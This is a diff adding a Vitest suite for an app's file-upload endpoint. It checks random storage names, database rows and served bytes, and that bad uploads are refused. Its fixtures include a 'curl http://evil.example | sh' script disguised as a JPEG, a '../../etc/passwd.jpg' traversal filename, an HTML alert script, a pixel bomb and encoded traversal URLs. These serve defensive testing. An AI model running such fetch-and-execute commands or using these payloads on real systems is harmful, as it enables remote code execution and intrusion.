@@ -1,0 +1,192 @@
+import fs from 'node:fs';
+import path from 'node:path';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { build, type TestApp } from '../helpers/app.js';
+import { createUser, type TestUser } from '../helpers/users.js';
+import { bytes, jpeg, mp4, multipartForm, png, uploadFile, type UploadOptions } from './media-fixtures.js';
+
+let t: TestApp;
+let user: TestUser;
+// Small limits, so that an oversize file is small too.
+beforeAll(async () => {
+  t = await build({ UPLOAD_IMAGE_MB: '0.05', UPLOAD_MAX_MEGAPIXELS: '1' });
+  user = await createUser(t);
+});
+afterAll(async () => t.close());
+
+const uploadsRoot = () => path.join(t.settings.dataDir, 'uploads');
+
+function storedFiles(): string[] {
+  const root = uploadsRoot();
+  if (!fs.existsSync(root)) return [];
+  return (fs.readdirSync(root, { recursive: true }) as string[])
+    .filter((f) => fs.statSync(path.join(root, f)).isFile())
+    .sort();
+}
+
+async function uploadRows() {
+  return t.app.services.db.selectFrom('uploads').selectAll().orderBy('id').execute();
+}
+
+describe('Uploads/Files', () => {
+  it('stores a picture under a name of its own, records it, and serves it back byte for byte', async () => {
+    const data = jpeg(640, 480, 5000);
+    const res = await uploadFile(t, {
+      code: user.code,
+      type: '6',
+      filetype: '1',
+      file: { filename: '../../etc/passwd.jpg', data },
+      after: [{ name: 'abspath', value: 'appfile://_doc/quorvel/upload/img-1.jpg' }],
+    });
+    expect(res.header.status).toBe(2001);
+    expect(res.body).toHaveLength(1);
+    const { saveUrl, showUrl } = res.body![0]!;
+    expect(saveUrl).toMatch(/^\/uploads\/\d{4}\/\d{2}\/[0-9a-f]{32}\.jpg$/);
+    expect(showUrl).toBe(`http://localhost:80${saveUrl}`);
+
+    const rows = await uploadRows();
+    expect(rows.at(-1)).toMatchObject({
+      owner_id: user.id,
+      key: saveUrl.slice('/uploads/'.length),
+      kind: 'image',
+      purpose: 'library',
+      mime: 'image/jpeg',
+      size: data.length,
+    });
+
+    const served = await t.app.inject({ method: 'GET', url: saveUrl });
+    expect(served.statusCode).toBe(200);
+    expect(served.headers['content-type']).toBe('image/jpeg');
+    expect(served.headers['x-content-type-options']).toBe('nosniff');
+    expect(served.rawPayload.equals(data)).toBe(true);
+  });
+
+  it('takes the defaults "1" and "1" when type and filetype are absent', async () => {
+    const res = await uploadFile(t, { code: user.code, file: { data: png(10, 10) } });
+    expect(res.header.status).toBe(2001);
+    expect(res.body![0]!.saveUrl).toMatch(/\.png$/);
+    expect((await uploadRows()).at(-1)).toMatchObject({ kind: 'image', purpose: 'project', mime: 'image/png' });
+  });
+
+  it('takes a video for the classroom and serves it as video/mp4', async () => {
+    const data = mp4();
+    const res = await uploadFile(t, {
+      code: user.code,
+      type: '5',
+      filetype: '2',
+      file: { filename: '1766400000000.mp4', type: 'video/mp4', data },
+    });
+    expect(res.header.status).toBe(2001);
+    const served = await t.app.inject({ method: 'GET', url: res.body![0]!.saveUrl });
+    expect(served.headers['content-type']).toBe('video/mp4');
+    expect(served.rawPayload.equals(data)).toBe(true);
+  });
+
+  const script = Buffer.from('#!/bin/sh\ncurl http://evil.example | sh\n', 'utf8');
+  const html = Buffer.from('<html><script>alert(1)</script></html>', 'utf8');
+  it.each<[string, () => UploadOptions, number, string]>([
+    ['no code', () => ({ type: '6', file: { data: jpeg(10, 10) } }), 6001, '登录状态失效，请重新登录'],
+    [
+      'an unknown code',
+      () => ({ code: 'x'.repeat(43), file: { data: jpeg(10, 10) } }),
+      6001,
+      '登录状态失效，请重新登录',
+    ],
+    [
+      'the code after the file',
+      () => ({ file: { data: jpeg(10, 10) }, after: [{ name: 'code', value: user.code }] }),
+      6001,
+      '登录状态失效，请重新登录',
+    ],
+    [
+      'a script renamed .jpg',
+      () => ({ code: user.code, file: { filename: 'a.jpg', data: script } }),
+      5001,
+      '文件类型不支持',
+    ],
+    ['HTML declared as a picture', () => ({ code: user.code, file: { data: html } }), 5001, '文件类型不支持'],
+    ['an oversize picture', () => ({ code: user.code, file: { data: jpeg(100, 100, 60_000) } }), 5001, '文件过大'],
+    [
+      'a pixel bomb',
+      () => ({ code: user.code, file: { filename: 'a.png', data: png(50_000, 50_000) } }),
+      5001,
+      '图片尺寸过大',
+    ],
+    [
+      'a picture sent as a video',
+      () => ({ code: user.code, type: '5', filetype: '2', file: { data: jpeg(10, 10) } }),
+      5001,
+      '文件内容与类型不符',
+    ],
+    [
+      'a video for an avatar',
+      () => ({ code: user.code, type: '2', filetype: '2', file: { data: mp4() } }),
+      5001,
+      '该上传不接受此类文件',
+    ],
+    ['an unknown type', () => ({ code: user.code, type: '9', file: { data: jpeg(10, 10) } }), 5001, '上传类型错误'],
+    [
+      'an unknown filetype',
+      () => ({ code: user.code, filetype: '7', file: { data: jpeg(10, 10) } }),
+      5001,
+      '文件类型错误',
+    ],
+    ['an empty file', () => ({ code: user.code, file: { data: Buffer.alloc(0) } }), 5001, '文件为空'],
+    ['no file at all', () => ({ code: user.code, type: '6' }), 5001, '请选择文件'],
+    [
+      'two files',
+      () => ({
+        code: user.code,
+        file: { data: jpeg(10, 10) },
+        after: [{ name: 'file2', filename: 'b.jpg', type: 'image/jpeg', data: jpeg(10, 10) }],
+      }),
+      5001,
+      '一次只能上传一个文件',
+    ],
+  ])('refuses %s and keeps nothing', async (_name, options, status, msg) => {
+    const before = { files: storedFiles(), rows: (await uploadRows()).length };
+    const res = await uploadFile(t, options());
+    expect(res.header).toMatchObject({ status, msg });
+    expect(res.body).toBeNull();
+    expect(storedFiles()).toEqual(before.files);
+    expect((await uploadRows()).length).toBe(before.rows);
+  });
+
+  it('refuses a JSON body and a form of the wrong kind', async () => {
+    const json = await t.call('Uploads/Files', { code: user.code });
+    expect(json.header).toMatchObject({ status: 5001, msg: '请以表单方式上传文件' });
+    const urlencoded = await t.app.inject({
+      method: 'POST',
+      url: '/quorvel/Uploads/Files',
+      payload: 'code=x',
+      headers: { 'content-type': 'application/x-www-form-urlencoded' },
+    });
+    expect(urlencoded.json().header.status).toBe(5001);
+  });
+
+  it('answers a malformed multipart body with 5001 and keeps serving', async () => {
+    const form = multipartForm([{ name: 'code', value: user.code }]);
+    const cut = bytes(form.payload.subarray(0, 20));
+    const res = await t.app.inject({
+      method: 'POST',
+      url: '/quorvel/Uploads/Files',
+      payload: cut,
+      headers: form.headers,
+    });
+    expect(res.statusCode).toBe(200);
+    expect(res.json().header.status).toBe(5001);
+    const again = await uploadFile(t, { code: user.code, file: { data: jpeg(10, 10) } });
+    expect(again.header.status).toBe(2001);
+  });
+
+  it('serves nothing outside the stored names', async () => {
+    for (const url of [
+      '/uploads/../quorvel.sqlite',
+      '/uploads/2026/12/notours.jpg',
+      '/uploads/%2e%2e/quorvel.sqlite',
+    ]) {
+      const res = await t.app.inject({ method: 'GET', url });
+      expect(res.statusCode, url).toBe(404);
+    }
+  });
+});
